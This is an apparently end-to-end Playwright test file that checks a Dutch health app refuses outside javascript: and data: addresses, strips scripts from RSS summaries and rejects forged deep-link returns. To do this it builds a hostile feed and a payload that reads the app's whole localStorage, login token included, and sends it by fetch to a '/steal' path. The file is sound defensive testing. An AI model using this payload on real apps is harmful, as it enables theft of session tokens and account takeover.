import type { Page } from 'playwright-core';

import { returnLinkOf } from '../test/support/vendorApproval';
import { CONTENT, DOSSIER, SITE } from './backendPaths';
import { chooseProvider, collectAtVendor } from './dossierSteps';
import { E2E_ORIGIN, E2E_OUTSIDE_ORIGIN } from './env';
import { SMALL_WINDOW, standIn, step } from './harness';
import { currentRoute, inPage, loggedInForBlock, navigate, onRoute, scrollIntoReach } from './session';

const WALK = 'c0a1b2c3-0008-4f00-9000-000000000001';
const FEED = 'c0a1b2c3-0008-4f00-9000-000000000004';
const ALMERE = 'e4b0f7d0-0004-4a11-b000-000000000010';
const FAILED_OPEN = 'Er is iets misgegaan. Probeer het later opnieuw.';

// Each refused address would send the app's whole local store, the login token with it, to a path of the
// stand-in that the app never calls: that path must stay out of the stand-in's request log.
const STEAL = '/steal';
// A page of an origin of its own may not read the store: it still calls out, so that it shows when it ran.
const SCRIPT =
  `var d = 'none'; try { d = JSON.stringify(localStorage); } catch (e) {} ` +
  `fetch('${E2E_ORIGIN}${STEAL}?d=' + encodeURIComponent(d))`;
const SCRIPT_ADDRESS = `javascript:${SCRIPT}`;
const DATA_ADDRESS = `data:text/html,<script>${SCRIPT}</script>`;
const HOSTILE_FEED = `${E2E_OUTSIDE_ORIGIN}${SITE}/vreemd/feed/`;

const HOSTILE_SUMMARY = `<p>Leesbare tekst.</p><script>var geheimScript = 1;</script><style>.kleurRegel { color: red }</style>
<p><a href="${SCRIPT_ADDRESS}">Scriptlink</a> en <a href="${DATA_ADDRESS}">Datalink</a></p>`;
const xmlText = (text: string) => text.replace(/&/g, '&amp;').replace(/</g, '&lt;');
const item = (title: string, link: string, day: number) =>
  `<item><title>${title}</title><link>${xmlText(link)}</link><guid>v-${day}</guid><pubDate>${day} Dec 2026 08:00:00 +0100</pubDate>` +
  `<category>Beweging</category><description><![CDATA[${HOSTILE_SUMMARY}]]></description></item>`;

/**
 * A feed whose entries open a script and a data address; each summary holds a script, a style and links of
 * other schemes. The first two are the magazine's tiles, the third its one row.
 */
const hostileFeed = (title: string) =>
  `<?xml version="1.0" encoding="UTF-8"?><rss version="2.0"><channel><title>${title}</title>` +
  item('Vreemde tegel', SCRIPT_ADDRESS, 30) +
  item('Tweede tegel', DATA_ADDRESS, 29) +
  item('Gewoon artikel', `${E2E_OUTSIDE_ORIGIN}${SITE}/ruvenamagazine/voeding/water-drinken/`, 28) +
  '</channel></rss>';

describe('addresses from outside', () => {
  const app = loggedInForBlock('', SMALL_WINDOW);

  const visible = (id: string) => app.page.locator(`[data-testid="${id}"]:visible`);
  const tap = async (id: string) => {
    await scrollIntoReach(app, visible(id).first());
    await visible(id).first().click();
  };
  const deliver = (link: string) => inPage(app, `window.__velmoDeliverLink(${JSON.stringify(link)});`);
  /** Windows opened besides the app's own page. */
  const otherWindows = () => app.context.pages().filter((page) => page !== app.page && !page.isClosed());
  const noWindowOpened = async () => {
    // A refused opening has nothing to wait for: a moment for a window that should not come.
    await app.page.waitForTimeout(300);
    expect(otherWindows()).toEqual([]);
  };
  const webViewRefused = async () => {
    await onRoute(app, 'CustomWebView');
    await visible('custom-web-view').getByText(FAILED_OPEN).waitFor();
    expect(await app.page.locator('[data-testid="custom-web-view-page"]').count()).toBe(0);
    await visible('header-close').click();
  };

  const stolen: string[] = [];
  beforeAll(() => {
    app.context.on('request', (request) => {
      if (request.url().includes(STEAL)) stolen.push(request.url());
    });
  });

  it('refuses an article\'s scripted store link and frames none of its other addresses; the feed list shows no script', async () => {
    await app.context.route(HOSTILE_FEED, (route) => route.fulfill({ body: hostileFeed('Vreemd nieuws'), contentType: 'application/rss+xml' }));
    const before = (await standIn.requests()).length;
    await standIn.fail(`${CONTENT}/Content/Search`, 200, {
      body: [
        {
          Id: WALK,
          Theme: 'Beweging',
          IsActive: true,
          Categories: ['App'],
          Title: 'Wandelen met de stappenteller',
          Type: 'App',
          Detail: 'Elke dag een stukje verder',
          ContentLinks: [
            { Type: 'IOS', Value: SCRIPT_ADDRESS },
            { Type: 'WEBSITE', Value: DATA_ADDRESS },
          ],
        },
        { Id: FEED, Theme: 'Beweging', IsActive: true, Categories: ['Media'], Title: 'Vreemd nieuws', Type: 'rss', Detail: HOSTILE_FEED, ContentLinks: [] },
      ],
    });
    await navigate(app, 'AanDeSlagNavigator', { screen: 'MainContentScreen' });
    await onRoute(app, 'MainContentScreen');
    await tap('theme-Beweging');
    await onRoute(app, 'ThemeScreen');

    await step(app, 'outside-store-link', async () => {
      await tap(`content-card-${WALK}`);
      await onRoute(app, 'ArticleScreen');
      await visible('article-screen').getByText('Elke dag een stukje verder').waitFor();
      await visible('article-screen').getByText('Open de app store').click();
      await visible('article-screen-error').getByText(FAILED_OPEN).waitFor();
      await noWindowOpened();
      // Not followed, so not reported as followed either.
      const sent = (await standIn.requests()).slice(before).map((request) => request.body);
      expect(sent.filter((body) => body.includes('LinkClicked'))).toEqual([]);
      await visible('article-screen').getByText('Open de link').click();
      await webViewRefused();
      await onRoute(app, 'ArticleScreen');
      await visible('header-back').click();
      await onRoute(app, 'ThemeScreen');
    });

    await step(app, 'outside-feed-list', async () => {
      await tap(`feed-card-${FEED}`);
      await onRoute(app, 'RssFeedList');
      const list = visible('rss-feed-list');
      await list.getByText('Leesbare tekst. Scriptlink en Datalink [...]').first().waitFor();
      expect(await list.getByText(/geheimScript|kleurRegel/).count()).toBe(0);
      await tap('feed-entry-0');
      await webViewRefused();
      await onRoute(app, 'RssFeedList');
      await tap('feed-entry-1');
      await webViewRefused();
      await onRoute(app, 'RssFeedList');
    });
    await app.context.unroute(HOSTILE_FEED);
  });

  it('frames no script or data address handed to the web view directly', async () => {
    for (const uri of [SCRIPT_ADDRESS, DATA_ADDRESS, `  ${SCRIPT_ADDRESS}`, 'JAVASCRIPT:alert(1)']) {
      await navigate(app, 'CustomWebViewNavigator', { screen: 'CustomWebView', params: { uri, dashboard: false } });
      await webViewRefused();
    }
  });

  it('draws a magazine summary without what its script and style hold, and opens none of its other links', async () => {
    const feed = `${E2E_OUTSIDE_ORIGIN}${SITE}/feed**`;
    await app.context.route(feed, (route) => route.fulfill({ body: hostileFeed('#Ruvena'), contentType: 'application/rss+xml' }));
    await navigate(app, 'Home');
    await onRoute(app, 'Home');
    await app.page.locator('[data-testid="tab-lifestyle"]:visible').click();
    await onRoute(app, 'LifestyleNavigationScreen');
    await app.page.locator('[data-testid="hub-magazine"]:visible').click();
    await onRoute(app, 'RuvenaMagazine');
    const magazine = visible('ruvena-magazine');
    await step(app, 'outside-magazine-summary', async () => {
      await magazine.getByText('Leesbare tekst.').first().waitFor();
      expect(await magazine.getByText(/geheimScript|kleurRegel/).count()).toBe(0);
      for (const link of ['Scriptlink', 'Datalink']) {
        const shown = magazine.getByText(link, { exact: true }).first();
        await scrollIntoReach(app, shown);
        await shown.click();
        await noWindowOpened();
        expect(await currentRoute(app)).toBe('RuvenaMagazine');
      }
    });
    await step(app, 'outside-magazine-tile', async () => {
      await tap('magazine-tile');
      await webViewRefused();
      await onRoute(app, 'RuvenaMagazine');
    });
    await app.context.unroute(feed);
  });

  it('lets a forged or failed return show its failure and still takes the genuine one; an odd request id sends nothing', async () => {
    await chooseProvider(app, 'GP', 'De Brug Almere', ALMERE);
    const vendor = await collectAtVendor(app);
    const persisted = async () => (await standIn.requests(`${DOSSIER}/medmij/persistUserData`)).map((request) => request.url);
    await step(app, 'outside-forged-return', async () => {
      await deliver('velmo-app-main://GpOverview?status=success&request_id=Req-forged');
      await visible('retrieval-error-card').waitFor();
      expect(await persisted()).toEqual([`${DOSSIER}/medmij/persistUserData/Req-forged`]);
      await visible('retrieval-error-close').click();
      await visible('retrieval-error-card').waitFor({ state: 'detached' });
      await deliver('velmo-app-main://GpOverview?status=failed');
      await visible('retrieval-error-card').waitFor();
      await deliver(`velmo-app-main://GpOverview?status=success&request_id=${'a'.repeat(5000)}`);
      await app.page.waitForTimeout(300);
      expect(await persisted()).toHaveLength(1);
    });
    await step(app, 'outside-genuine-return', async () => {
      await vendor.getByTestId('pgo-success').click();
      await visible('gp-overview-success').waitFor();
      expect(await persisted()).toHaveLength(2);
    });
  });

  it('opens no collect answer that is no web address, and counts one that is no text as a failed call', async () => {
    await step(app, 'outside-collect-overview', async () => {
      await visible('gp-overview-success').waitFor();
      for (const body of [DATA_ADDRESS, { Address: 'https://pgo.test/' }]) {
        await standIn.fail(`${DOSSIER}/Medmij/Collect`, 200, { body });
        await tap('gp-overview-collect');
        await visible('retrieval-error-card').waitFor();
        await noWindowOpened();
        expect(await currentRoute(app)).toBe('GpOverview');
        await visible('retrieval-error-close').click();
        await visible('retrieval-error-card').waitFor({ state: 'detached' });
      }
    });
    await chooseProvider(app, 'GP', 'De Brug Almere', ALMERE);
    await step(app, 'outside-collect-introduction', async () => {
      await standIn.fail(`${DOSSIER}/Medmij/Collect`, 200, { body: SCRIPT_ADDRESS });
      await visible('ivido-introduction-next').click();
      await visible('ivido-introduction').getByText(FAILED_OPEN).waitFor();
      await noWindowOpened();
      expect(await currentRoute(app)).toBe('IvidoIntroductionScreen');
    });
  });

  it('ends the Fitbit sign-in as not signed in when its window is closed without a choice', async () => {
    await navigate(app, 'MeasurementsAutomatic');
    await visible('measurements-automatic-busy').waitFor({ state: 'detached' });
    const flip = (id: string) => app.page.getByTestId(id).locator('input').click();
    const koppel = async (): Promise<Page> => {
      await flip('source-switch-FitBit');
      await scrollIntoReach(app, visible('connect-FitBit'));
      const [signIn] = await Promise.all([app.context.waitForEvent('page'), visible('connect-FitBit').click()]);
      await signIn.waitForLoadState();
      return signIn;
    };
    await step(app, 'outside-fitbit-closed', async () => {
      await (await koppel()).close();
      await visible('measurements-automatic-busy').waitFor({ state: 'detached' });
      await visible('rows-FitBit').waitFor({ state: 'detached' });
      expect(await app.page.getByTestId('source-switch-FitBit').locator('input').isChecked()).toBe(false);
    });
    await step(app, 'outside-fitbit-again', async () => {
      const signIn = await koppel();
      await signIn.getByTestId('fitbit-deny').click();
      await visible('rows-FitBit').waitFor({ state: 'detached' });
    });
  });

  it('sent the stored login token nowhere after all these refusals', async () => {
    expect(await standIn.requests(STEAL)).toEqual([]);
    expect(stolen).toEqual([]);
    // The probe itself does reach the stand-in when it runs, so its absence above means nothing ran it.
    await inPage(app, `${SCRIPT.replace('fetch(', 'await fetch(')};`).catch(() => undefined);
    expect(await standIn.requests(STEAL)).toHaveLength(1);
  });
});

describe('launch links', () => {
  const app = loggedInForBlock('', SMALL_WINDOW);
  const launch = (link: string) => app.page.goto(`${E2E_ORIGIN}/?link=${link}`);
  const visible = (id: string) => app.page.locator(`[data-testid="${id}"]:visible`);

  it.each([
    ['a route outside the allow-list', encodeURIComponent('velmo-app-main://Home?x=1')],
    ['a return with nothing pending', encodeURIComponent('velmo-app-main://GpOverview?status=success&request_id=Req-1')],
    ['a failed return with nothing pending', 'velmo-app-main://GpOverview?status=failed'],
  ])('goes on to Home after refusing %s', async (_name, link) => {
    await launch(link);
    await step(app, 'launch-refused', () => onRoute(app, 'Home'));
    // The link was read (and taken out of the address), and the start went on past it.
    expect(new URL(app.page.url()).search).toBe('');
    expect(await app.page.getByText('Sessie token ophalen').count()).toBe(0);
  });

  it('follows a genuine return whose "&" was not encoded', async () => {
    await chooseProvider(app, 'GP', 'De Brug Almere', ALMERE);
    const vendor = await collectAtVendor(app);
    // The vendor's return link, read as the browser would before handing it on.
    const decide = new URL(vendor.url());
    decide.pathname = decide.pathname.replace('/authorize', '/decide');
    decide.searchParams.set('outcome', 'success');
    const link = returnLinkOf(await (await fetch(decide)).text());
    await vendor.close();
    expect(link).toMatch(/^velmo-app-main:\/\/GpOverview\?status=success&request_id=Req-/);
    await launch(link);
    await step(app, 'launch-unencoded', () => visible('gp-overview-success').waitFor());
  });
});
